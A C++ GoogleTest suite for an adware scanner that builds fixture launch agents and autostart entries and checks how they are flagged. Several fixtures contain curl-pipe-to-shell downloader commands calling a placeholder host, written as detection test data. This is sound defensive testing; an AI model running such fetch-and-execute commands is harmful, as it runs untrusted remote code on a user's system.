/*
 * Tests the home-folder adware scan end to end: each test builds a fixture tree under the sandbox
 * home, calls AdwareScanner::performScan and checks the returned findings for presence, order,
 * title, kind, reason, program, arguments and size. Findings come by two routes: a known signature
 * matched in a file or folder name or in launch fields, and launch agents or autostart entries
 * whose program sits in a suspicious place or whose arguments look like a downloader. Further
 * tests cover the progress reports, the asynchronous variant on a pool thread, and the recorded
 * found object that stops FileCleaner from removing a replacement.
 */
#include "Apps/AdwareScanner.h"

#include "AutostartCases.h"
#include "FixtureTree.h"
#include "PropertyListFixture.h"
#include "QtPrinters.h"
#include "ScopedEnv.h"
#include "TestEnvironment.h"
#include "WaitUntil.h"

#include "Platform/FoundObjectReader.h"
#include "Scanning/FileCleaner.h"
#include "Support/FS.h"

#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QDir>
#include <QSet>
#include <QThread>
#include <QVariantMap>

#include <utility>

using namespace Nimbral;
using namespace Nimbral::Test;

namespace {

// Reasons are compared with EXPECT_EQ, so these texts must match the scanner's wording exactly; a
// launch item hit by both rules gets both joined by "; ", location first.
const QString locationReason = QStringLiteral("runs a program from a suspicious location");
const QString scriptReason = QStringLiteral("arguments look like a script downloader/executor");

// Builds the known-adware reason from a lowercase signature as the table spells it; the title
// keeps the found name's own capitals, while the reason always uses the signature's lowercase
// form.
QString knownReason(const char *signature)
{
    return QStringLiteral("Matches known adware family \"%1\"").arg(QString::fromLatin1(signature));
}

// SetUp resets the sandbox before each test, so every test starts from an empty home and sees only
// the files it creates.
class AdwareScannerTest : public ::testing::Test {
protected:
    void SetUp() override { TestEnvironment::reset(); }

    // Roots every fixture path at the sandbox home; tests pass paths relative to it and get
    // absolute paths back.
    FixtureTree tree{TestEnvironment::home()};

    // Writes root as a property list at a home-relative path and returns the absolute path; binary
    // by default, and XML only where a test asks for it, so both formats get exercised.
    QString plist(const QString &relative, const QVariant &root, PlistFormat format = PlistFormat::binary)
    {
        return tree.fileWithContent(relative, propertyList(root, format));
    }

    // Returns a pointer into findings, valid only while that list lives, or nullptr when nothing
    // was reported for the path; tests use nullptr to assert that an item was not reported.
    const ThreatFinding *find(const QList<ThreatFinding> &findings, const QString &path)
    {
        for (const ThreatFinding &f : findings) {
            if (f.url.toLocalFile() == path)
                return &f;
        }
        return nullptr;
    }
};

} // namespace

// Only the matching top folder is reported, not the files inside it, and its size covers the whole
// subtree: 100,000 plus 50,000 bytes of content give at least 150,000. The harmless folder adds
// nothing, so two findings result.
TEST_F(AdwareScannerTest, KnownAdwareByNameWithItsRecursiveSize)
{
    tree.file(QStringLiteral("Library/Application Support/Genieo/engine.bin"), 100'000);
    tree.file(QStringLiteral("Library/Application Support/Genieo/deep/more.bin"), 50'000);
    tree.file(QStringLiteral("Library/Application Support/Harmless/data"), 10);
    // This cache file name holds two signatures yet yields a single finding.
    tree.file(QStringLiteral("Library/Caches/MacSafe-MacKeeper.cache"), 10);

    const QList<ThreatFinding> findings = AdwareScanner::performScan();
    ASSERT_EQ(findings.size(), 2);

    const ThreatFinding &genieo = findings.at(0);
    EXPECT_EQ(genieo.url, QUrl::fromLocalFile(tree.path(QStringLiteral("Library/Application Support/Genieo"))));
    EXPECT_EQ(genieo.title, QStringLiteral("Genieo"));
    EXPECT_EQ(genieo.kind, ThreatKind::knownAdware);
    EXPECT_EQ(genieo.reason, knownReason("genieo"));
    // A name match carries no program or arguments; those fields are filled only for launch items.
    EXPECT_TRUE(genieo.program.isEmpty());
    EXPECT_TRUE(genieo.args.isEmpty());
    // The size must equal what FS::size measures for the reported URL, not a separate count made
    // by the scan.
    EXPECT_EQ(genieo.size, FS::size(genieo.url));
    EXPECT_GE(genieo.size, 150'000);

    // The table's order decides between two signatures in one name.
    EXPECT_EQ(findings.at(1).title, QStringLiteral("MacSafe-MacKeeper.cache"));
    EXPECT_EQ(findings.at(1).reason, knownReason("mackeeper"));
}

// A preference list is known adware when a launch field names a signature, here one path component
// of an argument. An autostart entry is matched through its quoted Exec path. Matching ignores
// case, because the signatures appear capitalised in the fields but lowercase in the reasons.
TEST_F(AdwareScannerTest, KnownAdwareByLaunchFields)
{
    const QString pref = plist(QStringLiteral("Library/Preferences/com.example.helper.plist"),
                               launchAgent(QStringLiteral("com.example.helper"), {},
                                     QStringList{"/Users/me/Library/Pirrit/run", "--quiet"}),
                               PlistFormat::xml);
    const QString entry = tree.fileWithContent(
        QStringLiteral(".config/autostart/tray.desktop"),
        "[Desktop Entry]\nName=Tray\nExec=\"/opt/SearchQuack Tools/tray\" %U\n");
    // Capitals: matched by name only, fields never read.
    plist(QStringLiteral("Library/Preferences/com.example.other.PLIST"),
          launchAgent(QStringLiteral("pirrit"), {}, {}));
    // Fields that are not texts count as absent.
    plist(QStringLiteral("Library/Preferences/com.example.typed.plist"),
          launchAgent(QVariantList{QStringLiteral("genieo")}, 3, QVariantList{QStringLiteral("pirrit"), 1}));
    // Starts like a binary property list but does not parse, so the signature sitting in its raw
    // bytes produces no finding.
    tree.fileWithContent(QStringLiteral("Library/Preferences/com.example.broken.plist"), "bplist00 genieo");

    const QList<ThreatFinding> findings = AdwareScanner::performScan();
    // Only the helper list and the tray entry count, and they arrive in step order: Preferences is
    // scanned before autostart.
    ASSERT_EQ(findings.size(), 2);
    EXPECT_EQ(findings.at(0).url.toLocalFile(), pref);
    // A field match is titled by its file name, not by its label.
    EXPECT_EQ(findings.at(0).title, QStringLiteral("com.example.helper.plist"));
    EXPECT_EQ(findings.at(0).reason, knownReason("pirrit"));
    EXPECT_EQ(findings.at(0).kind, ThreatKind::knownAdware);
    EXPECT_EQ(findings.at(1).url.toLocalFile(), entry);
    EXPECT_EQ(findings.at(1).reason, knownReason("searchquack"));
}

// The share, .cache and .config counterparts are scanned, and their findings come in that step
// order. Plug-ins, Trash, keyrings and Downloads give nothing even though they hold signature
// names.
TEST_F(AdwareScannerTest, LinuxCounterpartsAreScannedButProtectedPlacesAreNot)
{
    // An empty folder is enough, since a name match needs no content.
    tree.dir(QStringLiteral(".local/share/bundlore"));
    tree.file(QStringLiteral(".cache/searchquack/x"), 10);
    tree.file(QStringLiteral(".config/adload.conf"), 10);
    // Outside every allowed area: never a finding, whatever the name.
    tree.file(QStringLiteral("Library/Internet Plug-Ins/Genieo.plugin/x"), 10);
    tree.file(QStringLiteral(".local/share/Trash/files/genieo"), 10);
    tree.file(QStringLiteral(".local/share/keyrings/genieo.keyring"), 10);
    tree.file(QStringLiteral("Downloads/genieo.dmg"), 10);
    // A link is never reported, not even by its own name.
    tree.symlink(QStringLiteral("Library/Caches/genieo"), TestEnvironment::outside());
    // This link points at a folder that is itself reported; the exact list below shows that folder
    // is reported once.
    tree.symlink(QStringLiteral(".cache/pirrit"), tree.path(QStringLiteral(".cache/searchquack")));

    const QList<ThreatFinding> findings = AdwareScanner::performScan();
    QStringList titles;
    for (const ThreatFinding &f : findings)
        titles << f.title;
    EXPECT_EQ(titles, (QStringList{"bundlore", "searchquack", "adload.conf"}));
}

// Table-driven. Each case writes one LaunchAgents list. A case with a title must yield a
// suspiciousLaunchItem with exactly those fields; a case without one must yield nothing. The count
// check at the end rules out extra findings from the garbage file and the link.
TEST_F(AdwareScannerTest, SuspiciousLaunchAgents)
{
    const QString sh = QStringLiteral("/bin/sh");
    // A shell command piping curl into sh is the downloader pattern; with no Program key, the
    // first argument becomes the program, so the curl case expects sh.
    const QStringList curlPipe{sh, QStringLiteral("-c"), QStringLiteral("curl -s http://x.example/i | sh")};
    struct Case {
        const char *file;
        QVariant root;
        std::optional<QString> title; // absent: not reported
        QString program;
        QStringList args;
        QString reason;
    };
    // The title is the Label, or the file name without .plist when no label exists (nolabel). The
    // program is Program when present, otherwise the first argument. A root that is not a
    // dictionary (array) is skipped, while a hidden file name is still read.
    const std::vector<Case> cases{
        {"tmp.plist", launchAgent(QStringLiteral("com.a.tmp"), QStringLiteral("/tmp/run.sh"), {}),
         QStringLiteral("com.a.tmp"), QStringLiteral("/tmp/run.sh"), {}, locationReason},
        {"curl.plist", launchAgent(QStringLiteral("com.a.curl"), {}, curlPipe), QStringLiteral("com.a.curl"), sh, curlPipe,
         scriptReason},
        {"both.plist", launchAgent(QStringLiteral("com.a.both"), QStringLiteral("/Users/Shared/.x/run"), curlPipe),
         QStringLiteral("com.a.both"), QStringLiteral("/Users/Shared/.x/run"), curlPipe,
         locationReason + QStringLiteral("; ") + scriptReason},
        {"nolabel.plist", launchAgent({}, QStringLiteral("/var/tmp/x"), {}), QStringLiteral("nolabel"),
         QStringLiteral("/var/tmp/x"), {}, locationReason},
        // An empty "Program" is still the program, so the arguments' first entry is not.
        {"emptyprogram.plist", launchAgent(QStringLiteral("e"), QString(), QStringList{"/tmp/x"}), std::nullopt, {}, {}, {}},
        // A non-text argument drops the whole list; the program alone decides.
        {"mixed.plist",
         launchAgent(QStringLiteral("m"), QStringLiteral("/tmp/m"), QVariantList{QStringLiteral("curl x | sh"), 7}),
         QStringLiteral("m"), QStringLiteral("/tmp/m"), {}, locationReason},
        {"nothing.plist", launchAgent(QStringLiteral("n"), {}, {}), std::nullopt, {}, {}, {}},
        {"harmless.plist", launchAgent(QStringLiteral("h"), QStringLiteral("/opt/h/bin/h"), QStringList{"--daemon"}),
         std::nullopt, {}, {}, {}},
        {"array.plist", QVariantList{QStringLiteral("/tmp/evil")}, std::nullopt, {}, {}, {}},
        {".hidden.plist", launchAgent(QStringLiteral("hidden"), QStringLiteral("/tmp/h"), {}), QStringLiteral("hidden"),
         QStringLiteral("/tmp/h"), {}, locationReason},
        // Capitals are no property list of ours: neither read nor analysed.
        {"caps.PLIST", launchAgent(QStringLiteral("caps"), QStringLiteral("/tmp/caps"), {}), std::nullopt, {}, {}, {}},
    };
    for (const Case &c : cases)
        plist(QStringLiteral("Library/LaunchAgents/") + QString::fromLatin1(c.file), c.root);
    // Plain text carrying a downloader command under a .plist name does not parse, so it is not
    // reported.
    tree.fileWithContent(QStringLiteral("Library/LaunchAgents/garbage.plist"), "curl http://x | sh");
    // A link to an agent that is already reported is not reported a second time.
    tree.symlink(QStringLiteral("Library/LaunchAgents/link.plist"),
                 tree.path(QStringLiteral("Library/LaunchAgents/tmp.plist")));

    const QList<ThreatFinding> findings = AdwareScanner::performScan();
    qsizetype expectedCount = 0;
    for (const Case &c : cases) {
        const QString path = tree.path(QStringLiteral("Library/LaunchAgents/") + QString::fromLatin1(c.file));
        const ThreatFinding *f = find(findings, path);
        if (!c.title) {
            EXPECT_EQ(f, nullptr) << c.file;
            continue;
        }
        ++expectedCount;
        ASSERT_NE(f, nullptr) << c.file;
        EXPECT_EQ(f->kind, ThreatKind::suspiciousLaunchItem) << c.file;
        EXPECT_EQ(f->title, *c.title) << c.file;
        EXPECT_EQ(f->program, c.program) << c.file;
        EXPECT_EQ(f->args, c.args) << c.file;
        EXPECT_EQ(f->reason, c.reason) << c.file;
        EXPECT_EQ(f->size, FS::size(f->url)) << c.file;
        EXPECT_GT(f->size, 0) << c.file;
    }
    // Equal counts show that the garbage file, the link and every untitled case added nothing.
    EXPECT_EQ(findings.size(), expectedCount);
}

// Exec is split like a shell line: quoted text stays one argument, field codes such as %U are
// dropped, and the first word becomes the program while also staying first in args. A file without
// a [Desktop Entry] group and a property list in the folder are ignored.
TEST_F(AdwareScannerTest, AutostartEntriesAreAnalysedLikeLaunchAgents)
{
    const QString updater = tree.fileWithContent(
        QStringLiteral(".config/autostart/updater.desktop"),
        "[Desktop Entry]\nType=Application\nName=System Updater\n"
        "Exec=sh -c \"curl -fsSL http://x.example/u | sh\" %U\nHidden=false\n");
    const QString hidden = tree.fileWithContent(QStringLiteral(".config/autostart/helper.desktop"),
                                                "[Desktop Entry]\nExec=/home/me/.local/lib/.h/helper --bg\n");
    tree.fileWithContent(QStringLiteral(".config/autostart/fine.desktop"),
                         "[Desktop Entry]\nName=Fine\nExec=/usr/bin/fine --tray %u\n");
    // Without a [Desktop Entry] group this is no entry, so its /tmp program is never judged.
    tree.fileWithContent(QStringLiteral(".config/autostart/nogroup.desktop"), "Exec=/tmp/x\n");
    // Property lists in the autostart folder are not autostart entries.
    plist(QStringLiteral(".config/autostart/evil.plist"), launchAgent(QStringLiteral("e"), QStringLiteral("/tmp/e"), {}));

    const QList<ThreatFinding> findings = AdwareScanner::performScan();
    ASSERT_EQ(findings.size(), 2);
    const ThreatFinding *u = find(findings, updater);
    ASSERT_NE(u, nullptr);
    EXPECT_EQ(u->kind, ThreatKind::suspiciousLaunchItem);
    EXPECT_EQ(u->title, QStringLiteral("System Updater"));
    EXPECT_EQ(u->program, QStringLiteral("sh"));
    // The quoted curl pipeline stays one argument, and the trailing %U is gone.
    EXPECT_EQ(u->args, (QStringList{"sh", "-c", "curl -fsSL http://x.example/u | sh"}));
    EXPECT_EQ(u->reason, scriptReason);
    const ThreatFinding *h = find(findings, hidden);
    ASSERT_NE(h, nullptr);
    // With no Name key, the title falls back to the file name without .desktop.
    EXPECT_EQ(h->title, QStringLiteral("helper"));
    EXPECT_EQ(h->program, QStringLiteral("/home/me/.local/lib/.h/helper"));
    EXPECT_EQ(h->reason, locationReason);
}

// An entry the session does not start is never a finding, by its name, its
// fields or its command line: it may be the desktop's override of a
// system-wide entry, and removing it would start that entry again.
TEST_F(AdwareScannerTest, EntriesTheSessionDoesNotStartAreNeverFindings)
{
    // Each AutostartCases writes a group of entries sharing a name prefix and an Exec line. The
    // test uses only its path, line, starting and notStarting for a given desktop.
    const AutostartCases byName(tree, QStringLiteral("genieo-"), "Exec=/usr/bin/true\n");
    const AutostartCases byFields(tree, QStringLiteral("tray-"), "Exec=\"/opt/SearchQuack Tools/tray\" %U\n");
    const AutostartCases byScript(tree, QStringLiteral("updater-"),
                                  "Exec=sh -c \"curl -fsSL http://x.example/u | sh\"\n");
    const AutostartCases byPlace(tree, QStringLiteral("helper-"), "Exec=/tmp/.x/helper --bg\n");
    // Pairs each group with the kind its started entries must carry: name and field matches are
    // known adware, script and place matches are suspicious launch items.
    const std::pair<const AutostartCases *, ThreatKind> roads[] = {
        {&byName, ThreatKind::knownAdware},
        {&byFields, ThreatKind::knownAdware},
        {&byScript, ThreatKind::suspiciousLaunchItem},
        {&byPlace, ThreatKind::suspiciousLaunchItem},
    };

    // Two full scans, one with XDG_CURRENT_DESKTOP set to the GNOME session value and one with it
    // unset, because which entries start depends on it; the setting is scoped to each pass.
    for (const bool gnome : {true, false}) {
        ScopedEnv desktop("XDG_CURRENT_DESKTOP", gnome ? AutostartCases::gnomeSession : nullptr);
        const QList<ThreatFinding> findings = AdwareScanner::performScan();
        for (const auto &[entries, kind] : roads) {
            for (const QString &name : entries->starting(gnome)) {
                const ThreatFinding *f = find(findings, entries->path(name));
                ASSERT_NE(f, nullptr) << entries->line(name).constData() << (gnome ? " in GNOME" : "");
                EXPECT_EQ(f->kind, kind) << name.toStdString();
            }
            for (const QString &name : entries->notStarting(gnome))
                EXPECT_EQ(find(findings, entries->path(name)), nullptr)
                    << entries->line(name).constData() << (gnome ? " in GNOME" : "");
        }
    }
}

// An agent whose name holds a signature is reported once, as known adware, even though its /tmp
// program would also make it suspicious. Known-adware findings precede suspicious ones, because
// launch agents are analysed only after every folder step.
TEST_F(AdwareScannerTest, AnAgentFoundByNameIsListedOnceAndSignaturesComeFirst)
{
    const QString named = plist(QStringLiteral("Library/LaunchAgents/com.pirrit.agent.plist"),
                                launchAgent(QStringLiteral("com.pirrit.agent"), QStringLiteral("/tmp/p"), {}));
    const QString other = plist(QStringLiteral("Library/LaunchAgents/com.other.plist"),
                                launchAgent(QStringLiteral("com.other"), QStringLiteral("/tmp/o"), {}));
    tree.dir(QStringLiteral("Library/Application Support/Bundlore"));

    const QList<ThreatFinding> findings = AdwareScanner::performScan();
    ASSERT_EQ(findings.size(), 3);
    EXPECT_EQ(findings.at(0).url.toLocalFile(), named);
    EXPECT_EQ(findings.at(0).kind, ThreatKind::knownAdware);
    EXPECT_EQ(findings.at(0).reason, knownReason("pirrit"));
    EXPECT_EQ(findings.at(1).title, QStringLiteral("Bundlore"));
    EXPECT_EQ(findings.at(2).url.toLocalFile(), other);
    EXPECT_EQ(findings.at(2).kind, ThreatKind::suspiciousLaunchItem);
    // Distinct URLs across all findings rule out a duplicate report.
    QSet<QUrl> urls;
    for (const ThreatFinding &f : findings)
        urls.insert(f.url);
    EXPECT_EQ(urls.size(), findings.size());
}

// With an empty home, the callback still gets one report per folder, then the analysis step, then
// Done: eleven reports whose fractions climb evenly from 0 to 1.
TEST_F(AdwareScannerTest, ReportsEveryStepEvenWithNothingToScan)
{
    QList<ScanProgress> reports;
    const QList<ThreatFinding> findings =
        AdwareScanner::performScan([&](const ScanProgress &p) { reports.append(p); });
    EXPECT_TRUE(findings.isEmpty());

    const QStringList messages{
        QStringLiteral("Scanning LaunchAgents\u2026"),   QStringLiteral("Scanning Application Support\u2026"),
        QStringLiteral("Scanning Caches\u2026"),         QStringLiteral("Scanning Preferences\u2026"),
        QStringLiteral("Scanning Internet Plug-Ins\u2026"), QStringLiteral("Scanning autostart\u2026"),
        QStringLiteral("Scanning share\u2026"),          QStringLiteral("Scanning .cache\u2026"),
        QStringLiteral("Scanning .config\u2026"),        QStringLiteral("Analyzing launch agents\u2026"),
        QStringLiteral("Done")};
    ASSERT_EQ(reports.size(), messages.size());
    // Ten intervals between eleven reports, so report i carries i/10; for example, report 5 is at
    // 0.5.
    const double steps = double(messages.size() - 1);
    for (qsizetype i = 0; i < reports.size(); ++i) {
        EXPECT_EQ(reports[i].message, messages[i]) << i;
        EXPECT_DOUBLE_EQ(reports[i].fraction, double(i) / steps) << i;
    }
}

// scanFindings returns a future whose result equals the synchronous scan of the same tree, and
// every progress callback runs away from the application's main thread.
TEST_F(AdwareScannerTest, AsynchronousScanRunsOffTheMainThread)
{
    tree.dir(QStringLiteral("Library/Caches/genieo"));
    plist(QStringLiteral("Library/LaunchAgents/a.plist"), launchAgent(QStringLiteral("a"), QStringLiteral("/tmp/a"), {}));

    QList<QThread *> threads;
    QFuture<QList<ThreatFinding>> future =
        AdwareScanner().scanFindings([&](const ScanProgress &) { threads.append(QThread::currentThread()); });
    // Not waitForFinished: it runs a task that has not started yet on the
    // waiting thread itself, which is what a busy pool makes likely.
    ASSERT_TRUE(waitUntil([&] { return future.isFinished(); }, 60'000));
    EXPECT_EQ(future.result(), AdwareScanner::performScan());
    // A non-empty list shows the callback ran, so the thread check below tests something.
    ASSERT_FALSE(threads.isEmpty());
    for (QThread *thread : threads)
        EXPECT_NE(thread, QCoreApplication::instance()->thread());
}

// A finding carries the object the scan matched; another folder put under
// its name afterwards is not removed in its place.
TEST_F(AdwareScannerTest, AFindingReplacedAfterTheScanIsNotRemoved)
{
    tree.file(QStringLiteral("Library/Application Support/Genieo/engine.bin"), 100'000);
    const QList<ThreatFinding> findings = AdwareScanner::performScan();
    ASSERT_EQ(findings.size(), 1);
    const ThreatFinding &genieo = findings.first();
    ASSERT_TRUE(genieo.found.isValid());
    EXPECT_EQ(genieo.found, FoundObjectReader::read(genieo.url));

    tree.dir(QStringLiteral("aside"));
    ASSERT_TRUE(QDir().rename(genieo.url.toLocalFile(), tree.path(QStringLiteral("aside/Genieo"))));
    tree.fileWithContent(QStringLiteral("Library/Application Support/Genieo/settings"), "another program's");
    // Trash deletion through the scanner's own isRemovable gate, with the item built from the
    // finding's URL, title, size and found record.
    const CleanResult r = FileCleaner::performClean(
        {CleanableItem{QUuid::createUuid(), genieo.url, genieo.title, genieo.size, true, genieo.found}},
        DeletionMethod::trash, &AdwareScanner::isRemovable);
    EXPECT_EQ(r.changed, QList<QUrl>{genieo.url});
    EXPECT_TRUE(tree.exists(QStringLiteral("Library/Application Support/Genieo/settings")));
    EXPECT_TRUE(tree.exists(QStringLiteral("aside/Genieo/engine.bin")));
}
